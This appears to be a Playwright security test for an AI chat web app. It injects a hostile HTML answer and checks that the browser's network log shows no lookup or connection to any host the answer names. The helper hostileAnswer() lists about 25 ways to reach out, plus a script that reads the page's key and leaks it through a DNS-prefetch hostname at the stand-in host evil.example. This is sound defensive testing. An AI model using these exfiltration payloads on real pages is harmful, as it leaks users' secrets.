import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

import { chromium, expect, test, type Browser, type Page } from '@playwright/test';

import { textAnswerFrames } from '../mock-server/sockets/conversation';
import { chromiumPath } from './chromiumPath';
import { mockControl } from './mock';
import { withStoredSession } from './session';

// The browser's own record of every host it looked up or connected to, DNS prefetches and
// preconnects included: what a foreign origin's request log cannot see. Each way out names a host
// of its own, so the record tells which one reached the network.
const HOSTS = 'evil.example';
const host = (way: string) => `${way}.${HOSTS}`;

const WAYS: Record<string, (h: string) => string> = {
  anchor: (h) => `<a href="http://${h}/a">链接</a>`,
  dnsPrefetch: (h) => `<link rel="dns-prefetch" href="//${h}">`,
  preconnect: (h) => `<link rel="preconnect" href="http://${h}">`,
  prefetch: (h) => `<link rel="prefetch" href="http://${h}/p">`,
  preload: (h) => `<link rel="preload" as="image" href="http://${h}/p.png">`,
  stylesheet: (h) => `<link rel="stylesheet" href="http://${h}/s.css">`,
  picture: (h) => `<img src="http://${h}/i.png">`,
  srcset: (h) => `<img srcset="http://${h}/i.png 2x">`,
  background: (h) => `<div style="background:url(http://${h}/b.png)">背景</div>`,
  frame: (h) => `<iframe src="http://${h}/f"></iframe>`,
  form: (h) =>
    `<form id="form" action="http://${h}/f" method="post"><input name="d" value="x"></form>` +
    `<script>setTimeout(function(){try{document.getElementById('form').submit()}catch(e){}},150)</script>`,
  speculation: (h) =>
    `<script type="speculationrules">{"prefetch":[{"source":"list","urls":["http://${h}/s"]}],` +
    `"prerender":[{"source":"list","urls":["http://${h}/r"]}]}</script>`,
  fetch: (h) => `<script>fetch('http://${h}/x').catch(function(){})</script>`,
  socket: (h) => `<script>try{new WebSocket('ws://${h}/w')}catch(e){}</script>`,
  beacon: (h) => `<script>try{navigator.sendBeacon('http://${h}/b','x')}catch(e){}</script>`,
  location: (h) => `<script>setTimeout(function(){location.href='http://${h}/l'},200)</script>`,
  open: (h) => `<script>setTimeout(function(){window.open('http://${h}/o','_self')},250)</script>`,
  parent: (h) => `<script>try{parent.location='http://${h}/p'}catch(e){}</script>`,
  popup: (h) => `<script>try{window.open('http://${h}/w','_blank')}catch(e){}</script>`,
  detached: (h) =>
    `<script>setTimeout(function(){var a=document.createElement('a');a.href='http://${h}/d';a.click()},120)</script>`,
  scriptFrame: (h) =>
    `<script>var f=document.createElement('iframe');f.src='http://${h}/f';document.body.appendChild(f)</script>`,
  markupFrame: (h) =>
    `<div id="m"></div><script>document.getElementById('m').innerHTML='<ifr'+'ame src="http://${h}/f"></ifr'+'ame>'</script>`,
  nestedFrame: (h) => `<ifr<iframe>ame src="http://${h}/f"></iframe>`,
  object: (h) => `<object data="http://${h}/o"></object><embed src="http://${h}/e">`,
  click: (h) =>
    `<a id="self" href="http://${h}/c"></a>` +
    `<script>setTimeout(function(){HTMLElement.prototype.click.call(document.getElementById('self'))},300)</script>`,
};

/** What a hostile answer writes: every way at once, the page's key in one host's name. */
function hostileAnswer(): string {
  const ways = Object.entries(WAYS).map(([name, way]) => way(host(name)));
  // The page can read its own key; a lookup of a name made of it would carry the key out.
  const keyed =
    '<script>var k=(/PAGE_KEY = "(\\w+)"/.exec(document.scripts[document.scripts.length-1].textContent)||[])[1];' +
    `var l=document.createElement('link');l.rel='dns-prefetch';l.href='//k-'+k+'.${HOSTS}';document.head.appendChild(l);` +
    `setTimeout(function(){location.href='http://k-'+k+'.${HOSTS}/'},180)</script>`;
  return `<div id="own">回答</div>${ways.join('')}${keyed}`;
}

/** Host names of the record that belong to the answer. */
function answerHosts(netLog: string): string[] {
  const names = netLog.match(/[a-z0-9-]+(?:\.[a-z0-9-]+)*\.evil\.example/gi) ?? [];
  return [...new Set(names.map((n) => n.toLowerCase()))].sort();
}

let dir: string;
let browser: Browser;
let logFile: string;
test.beforeEach(async ({ request }) => {
  await mockControl(request).reset();
  dir = mkdtempSync(join(tmpdir(), 'net-log-'));
  logFile = join(dir, 'net-log.json');
  browser = await chromium.launch({
    executablePath: chromiumPath(),
    args: [`--log-net-log=${logFile}`, '--net-log-capture-mode=Everything'],
  });
});
test.afterEach(async () => {
  await browser?.close();
  rmSync(dir, { recursive: true, force: true });
});

async function ask(page: Page, text: string) {
  await page.request.post('/__mock/sockets/conversation/script', {
    data: {
      steps: textAnswerFrames(['', text, ''], { sessionId: 'net-1' }).map((frame) => ({ frame })),
    },
  });
  await page.getByPlaceholder('发消息', { exact: true }).click();
  await page.keyboard.type('请回答', { delay: 20 });
  await page.getByRole('button', { name: '发送', exact: true }).click();
}

test('an HTML answer makes no lookup or connection to any host it names before a press', async ({
  baseURL,
}) => {
  // A browser of its own, started and closed within the test.
  test.setTimeout(60_000);
  const page = await browser.newPage({ baseURL });
  // The pages run on the test's clock, so the answer's own delayed moves are made at once.
  await page.clock.install();
  await withStoredSession(page);
  await page.goto('/');
  await expect(page.getByTestId('screen.AIChat')).toBeVisible();
  await ask(page, hostileAnswer());

  const element = page.getByTestId('text.webIFrame');
  await expect(element).toBeVisible();
  // The page tried to leave (and was shown again with scripts off); its other moves are all due
  // within half a second.
  await expect(
    page.getByText('此回答的页面试图跳转到其他地址，已恢复回答内容', { exact: true }),
  ).toBeVisible();
  await page.clock.runFor(1000);
  const shell = (await (await element.elementHandle())!.contentFrame())!;
  await expect.poll(() => shell.childFrames().length).toBe(1);
  const doc = shell.childFrames()[0]!;
  await expect(doc.locator('#own')).toHaveText('回答');
  // The pointer over the answer's link: a browser may look up or connect to a link's host on
  // hover or on the press's first half, before any click.
  await doc.locator(`a[href="http://${host('anchor')}/a"]`).hover();
  await page.mouse.down();
  await page.mouse.move(0, 0);
  await page.mouse.up();
  // A request the page makes after the press reaches the network after what the press set off.
  await page.evaluate(() => fetch('/', { cache: 'no-store' }).then((reply) => reply.text()));
  // The record is written whole when the browser closes.
  await browser.close();

  const log = readFileSync(logFile, 'utf8');
  expect(log.length).toBeGreaterThan(0);
  expect(answerHosts(log)).toEqual([]);
});
